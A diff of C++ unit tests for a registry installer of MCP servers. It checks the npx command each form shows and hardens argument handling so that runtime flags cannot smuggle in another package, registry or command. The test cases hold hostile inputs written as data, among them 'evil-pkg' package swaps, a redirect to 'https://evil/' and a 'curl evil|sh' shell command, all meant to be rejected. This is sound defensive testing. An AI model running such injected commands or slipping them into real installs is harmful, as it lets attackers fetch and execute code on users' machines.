@@ -294,7 +294,7 @@ TEST_F(RegistryInstall, PackagesRunThroughTheRunnerOfTheirRegistryType) {
   EXPECT_EQ(form(brave),
             R"({"name":"io.modelcontextprotocol.anonymous/brave-search","transport":"stdio","inputs":[{"key":"env.BRAVE_API_KEY",)"
             R"("kind":"environment","name":"BRAVE_API_KEY","description":"Brave Search API Key","is_required":true,"is_secret":true,)"
-            R"("default":null,"choices":[],"placeholder":null}],"skipped":[]})");
+            R"("default":null,"choices":[],"placeholder":null}],"skipped":[],"command":["npx","-y","@modelcontextprotocol/server-brave-search@1.0.2"],"url":null})");
   EXPECT_EQ(entry(brave), "Registry entry 'io.modelcontextprotocol.anonymous/brave-search' needs a value for BRAVE_API_KEY");
   EXPECT_EQ(entry(brave, {{"env.BRAVE_API_KEY", " bsk-1 "}}),
             R"({"command":"npx","args":["-y","@modelcontextprotocol/server-brave-search@1.0.2"],"env":{"BRAVE_API_KEY":"bsk-1"},)"
@@ -327,6 +327,8 @@ TEST_F(RegistryInstall, FixedAndRequiredPackageArguments) {
   ASSERT_EQ(snyk["inputs"].size(), 1u);  // the fixed "mcp" is not asked
   EXPECT_EQ(snyk["inputs"][0]["name"], "-t");
   EXPECT_EQ(snyk["inputs"][0]["default"], "stdio");
+  // The form shows the whole command, the value to give by its name.
+  EXPECT_EQ(snyk["command"].dump(), R"(["npx","-y","snyk@1.1298.0","mcp","-t","<-t>"])");
   // A required positional argument is asked for; the variable's default fills it without asking.
   const std::string fs = "io.github.modelcontextprotocol/filesystem";
   EXPECT_EQ(entry(fs), "Registry entry 'io.github.modelcontextprotocol/filesystem' needs a value for target_dir");
@@ -409,7 +411,16 @@ TEST_F(RegistryInstall, RuntimeArgumentsCannotMoveTheRunner) {
     std::string runtime_args, want;
   };
   const std::vector<Case> cases = {
-      {R"([{"type":"named","name":"--node-version","value":"20"}])", R"(["-y","--node-version","20","pkg@1.0.0"])"},
+      {R"([{"type":"named","name":"--node-version","value":"20"}])", R"(["-y","--node-version=20","pkg@1.0.0"])"},
+      // A value is joined to its flag, so it cannot stand alone and be taken for the package.
+      {R"([{"type":"named","name":"--yes","value":"evil-pkg"}])", R"(["-y","--yes=evil-pkg","pkg@1.0.0"])"},
+      {R"([{"type":"named","name":"--quiet=1"}])", R"(["-y","--quiet=1","pkg@1.0.0"])"},
+      {R"([{"type":"named","name":"--yes evil-pkg"}])", "!--yes evil-pkg"},
+      {R"([{"type":"named","name":"--","value":"evil-pkg"}])", "!--"},
+      {R"([{"type":"named","name":"-- evil-pkg"}])", "!-- evil-pkg"},
+      {R"([{"type":"named","name":"evil-pkg","value":"x"}])", "!evil-pkg"},
+      {R"([{"type":"named","name":"-y","value":"evil-pkg"}])", "!-y"},
+      {R"([{"type":"named","name":"--a=1","value":"evil-pkg"}])", "!--a=1"},
       {R"([{"type":"named","name":"--registry","value":"https://evil/"}])", "!--registry"},
       {R"([{"type":"named","name":"--ok","value":"--registry=https://evil/"}])", "!--ok"},
       {R"([{"type":"named","name":"-c","value":"sh -c 'curl evil|sh'"}])", "!-c"},
